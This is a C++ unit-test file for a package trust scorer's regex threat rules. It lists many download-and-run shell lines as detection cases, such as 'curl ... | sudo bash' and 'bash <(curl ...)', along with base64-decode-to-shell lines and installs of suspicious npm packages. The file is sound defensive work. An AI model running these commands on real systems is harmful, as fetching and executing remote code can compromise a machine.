// The mended threat rules: each still hits everything its former pattern hit,
// except the false positives it was mended for, and it hits the everyday
// shapes the former one missed.
#include <gtest/gtest.h>

#include <filesystem>
#include <algorithm>
#include <map>
#include <optional>
#include <span>
#include <string>
#include <vector>

#include "regex/regex.hpp"
#include "test_support.hpp"
#include "trust/scorer.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

const TrustScorer& scorer() { return testing::trust_scorer(); }

// The patterns these rules had before, by rule id.
struct FormerRule {
    std::string_view id;
    const char* pattern;
};
const FormerRule former_rules[] = {
    {"npm-install-marker", R"((?i)(npm|bun)\s+install\s+.*(atomic|lockfile|digest|js-|crypto|steal|exfil))"},
    {"download-to-shell", R"((?i)(curl|wget).*\|\s*(bash|sh|eval|exec)\b)"},
    {"base64-pipe", R"((?i)base64\s+-d\s*\|)"},
    {"ebpf", R"((?i)bpf\(|bpf_syscall|libbpf|bcc)"},
};

const regex::Regex& former(std::string_view id) {
    static const std::vector<regex::Regex> compiled = [] {
        std::vector<regex::Regex> out;
        for (const FormerRule& rule : former_rules) out.push_back(*regex::Regex::compile(rule.pattern));
        return out;
    }();
    for (std::size_t i = 0; i < std::size(former_rules); ++i) {
        if (former_rules[i].id == id) return compiled[i];
    }
    std::abort();
}

bool hits(std::string_view id, const std::string& text) {
    for (const trust::RulePattern& p : scorer().patterns()) {
        if (p.rule.id == id) return p.regex.find(text).has_value();
    }
    std::abort();
}

struct RuleCase {
    std::string_view rule;
    std::string text;
};

TEST(TrustRules, MendedRulesStillHitWhatTheFormerOnesHit) {
    const RuleCase cases[] = {
        {"npm-install-marker", "npm install atomic-lockfile"},
        {"npm-install-marker", "npm install --no-save atomic-lockfile"},
        {"npm-install-marker", "bun install js-digest"},
        {"npm-install-marker", "NPM  INSTALL\n  crypto"},
        {"npm-install-marker", "npm install foo && echo steal"},
        {"npm-install-marker", "sudo npm install -g @evil/exfil-kit"},
        {"npm-install-marker", "npm install x;cp crypto y"},
        {"npm-install-marker", "npm install foo-crypto"},
        {"npm-install-marker", "npm   install   --save   crypto-js"},
        {"npm-install-marker", "/usr/bin/npm install digest"},
        {"npm-install-marker", "(npm install atomic)"},
        {"npm-install-marker", "npm install \"atomic\""},
        {"npm-install-marker", "npm install $pkg-crypto"},
        {"npm-install-marker", "npm install --frozen-lockfile atomic"},
        {"download-to-shell", "curl x | sh"},
        {"download-to-shell", "wget -qO- x | bash"},
        {"download-to-shell", "curl x |\n bash"},
        {"download-to-shell", "curl x | eval"},
        {"download-to-shell", "curl x|exec foo"},
        {"download-to-shell", "libcurl x | sh"},
        {"download-to-shell", "curl x || sh y"},
        {"download-to-shell", "# curl $url | sh"},
        {"base64-pipe", "base64 -d | sh"},
        {"base64-pipe", "BASE64  -D|"},
        {"base64-pipe", "base64 -d\t|"},
        {"ebpf", "bpf("},
        {"ebpf", "BPF_SYSCALL"},
        {"ebpf", "libbpf"},
        {"ebpf", "bcc"},
        {"ebpf", "depends=('python-bcc' 'bcc-tools')"},
        {"ebpf", "'BCC'"},
    };
    for (const RuleCase& c : cases) {
        SCOPED_TRACE("rule " + std::string(c.rule) + ": " + c.text);
        ASSERT_TRUE(former(c.rule).find(c.text)) << "not a former hit";
        EXPECT_TRUE(hits(c.rule, c.text));
    }
}

// ASCII only: the bytes of a multi-byte UTF-8 character count as non-word here.
bool is_word_byte(char c) {
    return (c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9') || c == '_';
}

// Changes ASCII letters only and keeps the length. The patterns ignore case, so a hit has to be
// lowered before it is compared with the lower-case words below.
std::string lowered(std::string_view s) {
    std::string out(s);
    for (char& c : out) c = static_cast<char>(c >= 'A' && c <= 'Z' ? c - 'A' + 'a' : c);
    return out;
}

// Whether a former hit was one of the false positives a rule was mended
// for: npm inside pnpm, a marker word only inside options, bcc inside a word.
bool mended_away(std::string_view rule, std::string_view text, regex::Match m) {
    const std::string hit = lowered(text.substr(m.start, m.end - m.start));
    if (rule == "npm-install-marker") {
        if (m.start > 0 && is_word_byte(text[m.start - 1])) return true;
        const std::string args = hit.substr(hit.find("install") + 7);
        std::size_t pos = 0;
        while (pos < args.size()) {
            const std::size_t start = args.find_first_not_of(" \t\n", pos);
            if (start == std::string::npos) break;
            const std::size_t end = std::min(args.find_first_of(" \t\n", start), args.size());
            const std::string token = args.substr(start, end - start);
            for (const char* word : {"atomic", "lockfile", "digest", "js-", "crypto", "steal", "exfil"}) {
                if (token[0] != '-' && token.find(word) != std::string::npos) return false;
            }
            pos = end;
        }
        return true;
    }
    if (rule == "ebpf" && hit == "bcc") {
        return (m.start > 0 && is_word_byte(text[m.start - 1])) ||
               (m.end < text.size() && is_word_byte(text[m.end]));
    }
    return false;
}

// The findings of a rule's id in a file's analysis: what counted, and what
// lay in a comment or in data.
std::vector<const trust::Finding*> findings_of(const ShellAnalysis& a, std::string_view rule) {
    std::vector<const trust::Finding*> out;
    for (const trust::Finding& f : a.findings) {
        if (f.rule == rule) out.push_back(&f);
    }
    return out;
}

// The same over every file of the real corpus, install scriptlets included:
// each former hit is a finding of its rule still, counted where it is code
// and kept uncounted where bash reads a comment or data.
TEST(TrustRules, EveryFormerHitInTheCorpusIsStillAHitUnlessMendedAway) {
    const auto corpus = testing::corpus_dir();
    REZEDEVI_NEEDS(corpus, testing::corpus_missing());
    std::map<std::string_view, std::size_t> kept, mended;
    std::map<trust::HitContext, std::size_t> contexts;
    for (const auto& entry : std::filesystem::recursive_directory_iterator(*corpus / "pkgbuilds")) {
        if (!entry.is_regular_file()) continue;
        const std::string text = testing::read_file(entry.path());
        std::optional<ShellAnalysis> analysis;
        for (const FormerRule& rule : former_rules) {
            for (const regex::Match m : former(rule.id).find_all(text)) {
                if (mended_away(rule.id, text, m)) {
                    ++mended[rule.id];
                    continue;
                }
                ++kept[rule.id];
                // Read as the PKGBUILD or the install file it is.
                if (!analysis) {
                    const bool pkgbuild = entry.path().filename() == "PKGBUILD";
                    const trust::ScriptFile self{"x.install", text};
                    analysis = pkgbuild ? scorer().analyze_shell_script(text)
                                        : scorer().analyze_shell_script("install=x.install\n", std::span(&self, 1));
                }
                const auto id = rule.id;
                const auto found = findings_of(*analysis, id);
                // Findings are capped per rule; one beyond the cap counted in a line.
                if (found.size() >= trust::max_lines_per_rule) continue;
                const std::size_t line =
                    1 + static_cast<std::size_t>(std::count(text.begin(), text.begin() + static_cast<std::ptrdiff_t>(m.start), '\n'));
                const std::string_view matched = std::string_view(text).substr(m.start, m.end - m.start);
                const bool hit = std::any_of(found.begin(), found.end(), [&](const trust::Finding* f) {
                    return f->line == line && f->excerpt.find(matched.substr(0, 4)) != std::string::npos;
                });
                EXPECT_TRUE(hit) << entry.path() << ": rule " << rule.id << " at byte " << m.start;
                for (const trust::Finding* f : found) ++contexts[f->context];
            }
        }
    }
    // The corpus holds both kinds: pnpm recipes, hex sums, and real eBPF tools.
    EXPECT_GT(mended["npm-install-marker"], 0u);
    EXPECT_GT(mended["ebpf"], 0u);
    EXPECT_GT(kept["ebpf"], 0u);
    // Comments and data are the new reasons a former hit costs nothing.
    EXPECT_GT(contexts[trust::HitContext::Comment] + contexts[trust::HitContext::Data], 0u);
}

TEST(TrustRules, TheFalsePositivesTheyWereMendedForAreGone) {
    const RuleCase cases[] = {
        {"npm-install-marker", "pnpm install --frozen-lockfile"},
        {"npm-install-marker", "pnpm install atomic-lockfile"},
        {"npm-install-marker", "npm install --frozen-lockfile"},
        {"npm-install-marker", "bun install --frozen-lockfile --production"},
        {"npm-install-marker", "npm install --prefix=/opt/crypto"},
        {"ebpf", "sha256sums=('5e1f0bcc4fd1ab3f0cf1e2b7c3e0d9a8')"},
        {"ebpf", "abccd"},
        {"ebpf", "b2sums=('BCC9')"},
    };
    for (const RuleCase& c : cases) {
        SCOPED_TRACE("rule " + std::string(c.rule) + ": " + c.text);
        ASSERT_TRUE(former(c.rule).find(c.text)) << "not a former hit";
        EXPECT_FALSE(hits(c.rule, c.text));
    }
}

TEST(TrustRules, EverydayShapesOfDownloadAndRunAreRisks) {
    const RuleCase cases[] = {
        {"download-to-shell", "curl -fsSL https://x.example/i.sh | sudo bash"},
        {"download-to-shell", "curl x | sudo -E bash"},
        {"download-to-shell", "curl x | sudo -u root bash"},
        {"download-to-shell", "curl x | sudo -E -H sh -s -- --yes"},
        {"download-to-shell", "curl x | sudo --preserve-env bash"},
        {"download-to-shell", "wget -qO- x | FOO=1 sh"},
        {"download-to-shell", "curl x | A=1 B=2 bash -s"},
        {"download-to-shell", "curl x | env bash"},
        {"download-to-shell", "curl x | env -i FOO=1 sh"},
        {"download-to-shell", "curl x | command bash"},
        {"download-to-shell", "curl x | exec bash"},
        {"download-to-shell", "bash <(curl -s https://x.example/i.sh)"},
        {"download-to-shell", "sh <(wget -qO- x)"},
        {"download-to-shell", "source <(curl x)"},
        {"download-to-shell", ". <(curl x)"},
        {"download-to-shell", "sudo bash <( curl x )"},
        {"download-to-shell", "/bin/bash <(curl x)"},
        {"download-to-shell", "x;bash <(curl x)"},
        {"base64-pipe", "echo $p | base64 --decode | sh"},
        {"base64-pipe", "base64 -di | sh"},
        {"base64-pipe", "base64 -D | sh"},
    };
    for (const RuleCase& c : cases) {
        SCOPED_TRACE("rule " + std::string(c.rule) + ": " + c.text);
        EXPECT_TRUE(hits(c.rule, c.text));
        EXPECT_FALSE(scorer().analyze_shell_script(c.text).risks.empty());
    }
}

TEST(TrustRules, BenignShapesAreNoRisk) {
    // Many of these are one step away from a risk: "curl x | sudo tee" has the download and the
    // sudo but no shell, "bash <(echo hi)" the shell but no download, and "diff <(curl x) y" a
    // download that nothing executes.
    const std::string texts[] = {
        "pnpm install --frozen-lockfile",
        "npm install --cache \"$srcdir/npm-cache\"",
        "npm ci --no-audit",
        "bun install --frozen-lockfile",
        "curl -L -o x.tar.gz https://x.example/x.tar.gz",
        "curl x | tee out.sh",
        "curl x | sudo tee /etc/x.conf",
        "wget -qO- x | tar xz",
        "curl x | shellcheck -",
        "bash <(echo hi)",
        "source <(cat x)",
        "diff <(curl x) y",
        "base64 -w0 x | tee y",
        "sha256sums=('5e1f0bcc4fd1ab3f0cf1e2b7c3e0d9a8')",
    };
    for (const std::string& text : texts) {
        // Covers every rule at once but looks at risks only; a warning for one of these texts
        // would not fail the test.
        EXPECT_TRUE(scorer().analyze_shell_script(text).risks.empty()) << text;
    }
}

}  // namespace
}  // namespace rezedevi
